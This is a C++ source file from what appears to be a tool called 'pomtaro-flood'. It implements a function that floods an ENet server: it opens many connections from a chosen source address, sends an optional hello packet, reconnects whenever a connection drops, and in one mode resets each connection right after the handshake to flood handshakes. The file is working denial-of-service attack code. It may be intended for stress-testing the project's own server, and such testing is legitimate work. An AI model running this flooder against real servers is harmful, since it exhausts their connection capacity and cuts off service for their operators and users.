#include "tools/pomtaro-flood/EnetAttackers.h"

#include <enet/enet.h>

#include <chrono>
#include <stdexcept>
#include <thread>

namespace flood {

namespace {

using Clock = std::chrono::steady_clock;

double Seconds() { return std::chrono::duration<double>(Clock::now().time_since_epoch()).count(); }
// A handshake flood does not wait for an answer that does not come.
constexpr double kHandshakeGiveUp = 0.25;

}  // namespace

void HoldConnections(const std::string& source, const std::string& host, int port, int count, double reconnectAfter,
                     const std::vector<uint8_t>& hello, const std::atomic<bool>& stop, AttackCounts& counts)
{
    if (enet_initialize() != 0) throw std::runtime_error("cannot initialise ENet");
    ENetAddress from{}, to{};
    if (enet_address_set_host_ip(&from, source.c_str()) != 0 || enet_address_set_host(&to, host.c_str()) != 0)
        throw std::runtime_error("bad address " + source + " or " + host);
    to.port = static_cast<enet_uint16>(port);
    ENetHost* h = enet_host_create(&from, static_cast<size_t>(count), 2, 0, 0);
    if (!h) throw std::runtime_error("cannot open an ENet host on " + source);
    struct Connection {
        ENetPeer* peer = nullptr;
        double since = 0;
    };
    std::vector<Connection> all(static_cast<size_t>(count));
    auto connect = [&](Connection& c) {
        c.peer = enet_host_connect(h, &to, 2, 0);
        c.since = Seconds();
        if (c.peer) c.peer->data = &c;
    };
    for (auto& c : all) connect(c);
    while (!stop) {
        ENetEvent e;
        while (enet_host_service(h, &e, 1) > 0) {
            auto* c = static_cast<Connection*>(e.peer->data);
            if (e.type == ENET_EVENT_TYPE_CONNECT) {
                ++counts.connects;
                if (reconnectAfter <= 0 && c) {
                    e.peer->data = nullptr;
                    enet_peer_reset(e.peer);
                    connect(*c);
                    continue;
                }
                if (!hello.empty()) {
                    ENetPacket* packet = enet_packet_create(hello.data(), hello.size(), ENET_PACKET_FLAG_RELIABLE);
                    if (enet_peer_send(e.peer, 0, packet) != 0) enet_packet_destroy(packet);
                }
            } else if (e.type == ENET_EVENT_TYPE_DISCONNECT) {
                ++counts.drops;
                if (c) connect(*c);
            } else if (e.type == ENET_EVENT_TYPE_RECEIVE) {
                enet_packet_destroy(e.packet);
            }
        }
        const double now = Seconds();
        const double lifetime = reconnectAfter > 0 ? reconnectAfter : kHandshakeGiveUp;
        for (auto& c : all) {
            if (c.peer && now - c.since < lifetime) continue;
            if (c.peer) {
                c.peer->data = nullptr;
                enet_peer_reset(c.peer);  // gone without a word
            }
            connect(c);
        }
    }
    enet_host_destroy(h);
}

}  // namespace flood
